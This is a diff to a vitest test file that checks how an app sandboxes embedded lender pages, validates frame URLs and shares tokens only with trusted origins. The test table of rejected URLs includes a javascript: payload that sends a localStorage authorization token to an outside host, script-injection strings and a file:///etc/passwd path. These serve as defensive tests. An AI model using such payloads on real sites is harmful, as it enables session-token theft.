@@ -1,5 +1,5 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
-import { attachHostedView } from './hosted'
+import { attachHostedView, frameFor } from './hosted'
 
 // Just enough of a browser for the hosted view: a window that receives messages, a location,
 // and a cross-origin frame element (no contentDocument) whose window records what is posted to it.
@@ -91,6 +91,102 @@ describe('hosted view messages', () => {
     const b = setup()
     const view = attachHostedView(b.frame, `${H5}/lender/b.html`, { allowedOrigins: [`${H5}/`] })
     b.loaded()
-    await expect(view.pageInfo()).resolves.toEqual({ title: `${H5}/lender/b.html`, url: `${H5}/lender/b.html` })
+    const info = view.pageInfo()
+    await vi.advanceTimersByTimeAsync(500)
+    await expect(info).resolves.toEqual({ title: `${H5}/lender/b.html`, url: `${H5}/lender/b.html` })
+  })
+
+  it('waits a moment after the load for a title the bridge reports late', async () => {
+    const b = setup()
+    const view = attachHostedView(b.frame, `${H5}/lender/a.html`, { allowedOrigins: [`${H5}/`] })
+    b.loaded()
+    const info = view.pageInfo()
+    await vi.advanceTimersByTimeAsync(100)
+    b.send({ quilora: 'title', title: '信易贷 - 在线申请' }, H5, b.frameWindow)
+    await vi.advanceTimersByTimeAsync(0)
+    await expect(info).resolves.toMatchObject({ title: '信易贷 - 在线申请' })
+  })
+})
+
+describe('hosted frames', () => {
+  const APP = 'http://192.168.1.5:8080'
+  const BASE = `${APP}/`
+
+  it.each([
+    ['javascript:fetch("//x/?"+localStorage.getItem("qk:Authorization"))', null],
+    ['  JavaScript:alert(1)', null],
+    ['data:text/html,<script>alert(1)</script>', null],
+    ['blob:https://lender.example/0b6d', null],
+    ['file:///etc/passwd', null],
+    ['ftp://lender.example/a', null],
+    ['http://lender.example/a.html', null],
+    ['http://192.168.1.5:8081/a.html', null],
+    [`${APP}/h5/`, `${APP}/h5/`],
+    ['https://lender.example/a.html', 'https://lender.example/a.html'],
+    ['http://127.0.0.1:8080/lender/a.html', 'http://127.0.0.1:8080/lender/a.html'],
+    ['http://localhost:5173/h5/', 'http://localhost:5173/h5/'],
+    ['/lender/a.html', `${APP}/lender/a.html`],
+  ])('%s loads as %s', (url, src) => {
+    expect(frameFor(url, 'foreign', [], BASE)?.src ?? null).toBe(src)
+    expect(frameFor(url, 'operator', [H5], BASE)?.src ?? null).toBe(src)
+  })
+
+  it('sandboxes every frame without top navigation, popups or downloads', () => {
+    for (const f of [
+      frameFor('https://lender.example/a.html', 'foreign', [H5], BASE),
+      frameFor(`${H5}/h5/`, 'operator', [H5], BASE),
+    ]) {
+      expect(f!.sandbox).toContain('allow-scripts')
+      expect(f!.sandbox).not.toMatch(/top-navigation|popups|downloads|modals/)
+    }
+  })
+
+  it('puts a foreign page on the app origin in an origin of its own, and hands a foreign page no permission', () => {
+    const own = frameFor('/lender/a.html', 'foreign', [H5], BASE)!
+    expect(own.opaque).toBe(true)
+    expect(own.sandbox).not.toContain('allow-same-origin')
+    const other = frameFor('https://lender.example/a.html', 'foreign', [H5], BASE)!
+    expect(other).toMatchObject({ opaque: false, sandbox: expect.stringContaining('allow-same-origin') })
+    for (const f of [own, other]) expect(f.allow).toContain("geolocation 'none'")
+  })
+
+  it("delegates the position to the operator's H5 origins only", () => {
+    const f = frameFor(`${H5}/h5/#/x`, 'operator', [`${H5}/h5/`, '/h5/'], BASE)!
+    expect(f.allow).toBe(`geolocation ${H5} ${APP}`)
+  })
+})
+
+describe('hosted view in a sandbox of its own, and the shared items', () => {
+  afterEach(() => vi.unstubAllGlobals())
+
+  it('takes only what a sandboxed frame says of itself, and posts to it without naming an origin', async () => {
+    const b = setup()
+    const onMessage = vi.fn()
+    const view = attachHostedView(b.frame, `${APP}/lender/a.html`, { allowedOrigins: [H5], opaque: true, onMessage })
+    b.send({ quilora: 'title', title: '信易贷' }, 'null', b.frameWindow)
+    b.send({ quilora: 'message', data: [{ type: 'nav', data: '' }] }, 'null', b.frameWindow)
+    b.send({ quilora: 'title', title: 'forged' }, 'null', { postMessage() {} })
+    b.loaded()
+    expect(onMessage).not.toHaveBeenCalled()
+    await expect(view.pageInfo()).resolves.toMatchObject({ title: '信易贷' })
+    view.interceptLoads(/.*.apk.*/, () => undefined)
+    expect(b.posted.at(-1)).toEqual({ msg: { quilora: 'intercept', pattern: '.*.apk.*' }, origin: '*' })
+  })
+
+  it("hands the shared items to a page on the operator's origins when it is ready, to no other", () => {
+    const b = setup()
+    const items = vi.fn(() => ({ data: '{"ACCESS_TOKEN":"t"}' }))
+    const view = attachHostedView(b.frame, `${H5}/h5/pages/loadingPage/loadingPage`, {
+      allowedOrigins: [H5, 'https://lender.example'],
+      share: { origins: [`${H5}/h5/`], items },
+    })
+    b.send({ quilora: 'ready' }, 'https://lender.example', b.frameWindow)
+    b.send({ quilora: 'ready' }, 'https://evil.example', b.frameWindow)
+    expect(b.posted).toEqual([])
+    b.send({ quilora: 'ready' }, H5, b.frameWindow)
+    expect(b.posted).toEqual([{ msg: { quilora: 'shared', items: { data: '{"ACCESS_TOKEN":"t"}' } }, origin: H5 }])
+    // the address may not be turned into a script later either
+    view.load('javascript:alert(1)')
+    expect(b.frame.src).toBe('')
   })
 })
